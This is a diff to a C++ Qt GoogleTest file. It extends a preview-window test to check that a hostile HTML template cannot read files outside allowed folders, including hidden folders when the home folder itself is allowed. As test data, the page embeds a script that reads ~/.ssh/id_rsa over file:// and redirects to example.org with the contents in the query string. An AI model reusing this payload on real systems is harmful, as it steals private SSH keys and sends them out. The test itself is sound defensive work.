@@ -188,7 +188,8 @@ TEST_F(PreviewTest, ShowsAReportAndFollowsThePolicyForLinks) {
 }
 
 // A received template's page reads nothing outside the report output, the program's data and the
-// tree's allowed material, and what its script starts reaches neither a question nor the desktop.
+// tree's allowed material, nor anything of a hidden folder when the home folder itself is allowed,
+// and what its script starts reaches neither a question nor the desktop.
 TEST_F(PreviewTest, AHostilePageReadsNothingOutsideAndSendsNothingAway) {
   const std::string home = testsupport::HomeFolder();
   fs::create_directories(home + "/.ssh");
@@ -198,40 +199,45 @@ TEST_F(PreviewTest, AHostilePageReadsNothingOutsideAndSendsNothingAway) {
                                                   "<rect width=\"9\" height=\"4\" fill=\"green\"/></svg>");
   testsupport::WriteBytes(home + "/.ssh/beeld.svg",
                           "<svg xmlns=\"http://www.w3.org/2000/svg\" width=\"9\" height=\"4\"></svg>");
-  const std::string page = Page(
-      "4712", "<img id=\"foto\" src=\"file://" + material + "/foto.svg\"><img id=\"sleutel\" src=\"file://" + home +
-                  "/.ssh/beeld.svg\"><iframe id=\"frame\" src=\"file://" + home + "/.ssh/id_rsa\"></iframe>"
-                  "<script>var x = new XMLHttpRequest();"
-                  "x.onload = function() { document.body.dataset.read = x.responseText; };"
-                  "x.onerror = function() { document.body.dataset.read = 'geweigerd'; };"
-                  "x.open('GET', 'file://" + home + "/.ssh/id_rsa'); x.send();"
-                  "setTimeout(function() { location.href = 'https://example.org/?d=' + document.body.dataset.read; }, 0);"
-                  "</script>");
-  auto* preview = CreateForm<TFrmPreview>(nullptr);
-  preview->windowKind = 11;
-  preview->MaterialFolders = {U(material)};
-  preview->ShowFile(U(page), u"html", true, true, false);
-  preview->Show();
-  ASSERT_TRUE(preview->Browser->WaitUntilLoaded());
-  const auto js = [&](const QString& script) { return Js(*preview, script).toString(); };
-  // Asked until the page has settled: the allowed picture has come and the script's read ended.
-  QString state;
-  for (int i = 0; i < 100 && !state.startsWith(QStringLiteral("9 ")); ++i) {
-    state = js(QStringLiteral("document.getElementById('foto').naturalWidth + ' ' + document.getElementById('sleutel')"
-                              ".naturalWidth + ' ' + (document.body.dataset.read || '')"));
+  for (const std::string& allowed : {material, home}) {
+    SCOPED_TRACE(allowed);
+    const std::string page = Page(
+        "4712", "<img id=\"foto\" src=\"file://" + material + "/foto.svg\"><img id=\"sleutel\" src=\"file://" + home +
+                    "/.ssh/beeld.svg\"><iframe id=\"frame\" src=\"file://" + home + "/.ssh/id_rsa\"></iframe>"
+                    "<script>var x = new XMLHttpRequest();"
+                    "x.onload = function() { document.body.dataset.read = x.responseText; };"
+                    "x.onerror = function() { document.body.dataset.read = 'geweigerd'; };"
+                    "x.open('GET', 'file://" + home + "/.ssh/id_rsa'); x.send();"
+                    "setTimeout(function() { location.href = 'https://example.org/?d=' + document.body.dataset.read; }, 0);"
+                    "</script>");
+    auto* preview = CreateForm<TFrmPreview>(nullptr);
+    preview->windowKind = 11;
+    preview->MaterialFolders = {U(allowed)};
+    preview->ShowFile(U(page), u"html", true, true, false);
+    preview->Show();
+    ASSERT_TRUE(preview->Browser->WaitUntilLoaded());
+    const auto js = [&](const QString& script) { return Js(*preview, script).toString(); };
+    // Asked until the page has settled: the allowed picture has come and the script's read ended.
+    QString state;
+    for (int i = 0; i < 100 && !state.startsWith(QStringLiteral("9 ")); ++i) {
+      state = js(QStringLiteral("document.getElementById('foto').naturalWidth + ' ' + document.getElementById('sleutel')"
+                                ".naturalWidth + ' ' + (document.body.dataset.read || '')"));
+    }
+    EXPECT_EQ(state, "9 0 geweigerd");
+    const QString artefacts = QCoreApplication::applicationDirPath() + QStringLiteral("/artefacts");
+    ASSERT_TRUE(QDir().mkpath(artefacts));
+    EXPECT_TRUE(preview->Handle()->grab().save(artefacts + QStringLiteral("/preview-hostile.png")));
+    EXPECT_FALSE(js(QStringLiteral("(function(){try{var d=document.getElementById('frame').contentDocument;"
+                                   "return d && d.body ? d.body.innerText : '';}catch(e){return '';}})()"))
+                     .contains(QStringLiteral("SLEUTEL")));
+    // What the script started went nowhere: the view keeps the report, the desktop got nothing.
+    preview->Browser->Navigate(U(page));
+    ASSERT_TRUE(preview->Browser->WaitUntilLoaded());
+    EXPECT_EQ(preview->Browser->LocationURL(), U(page));
+    EXPECT_TRUE(g_started.empty());
+    preview->Close();
+    Simulate::ProcessEvents();
   }
-  EXPECT_EQ(state, "9 0 geweigerd");
-  const QString artefacts = QCoreApplication::applicationDirPath() + QStringLiteral("/artefacts");
-  ASSERT_TRUE(QDir().mkpath(artefacts));
-  EXPECT_TRUE(preview->Handle()->grab().save(artefacts + QStringLiteral("/preview-hostile.png")));
-  EXPECT_FALSE(js(QStringLiteral("(function(){try{var d=document.getElementById('frame').contentDocument;"
-                                 "return d && d.body ? d.body.innerText : '';}catch(e){return '';}})()"))
-                   .contains(QStringLiteral("SLEUTEL")));
-  // What the script started went nowhere: the view keeps the report, the desktop got nothing.
-  preview->Browser->Navigate(U(page));
-  ASSERT_TRUE(preview->Browser->WaitUntilLoaded());
-  EXPECT_EQ(preview->Browser->LocationURL(), U(page));
-  EXPECT_TRUE(g_started.empty());
 }
 
 // A click of the person's beside the links of a report page, whose script then sends the page out
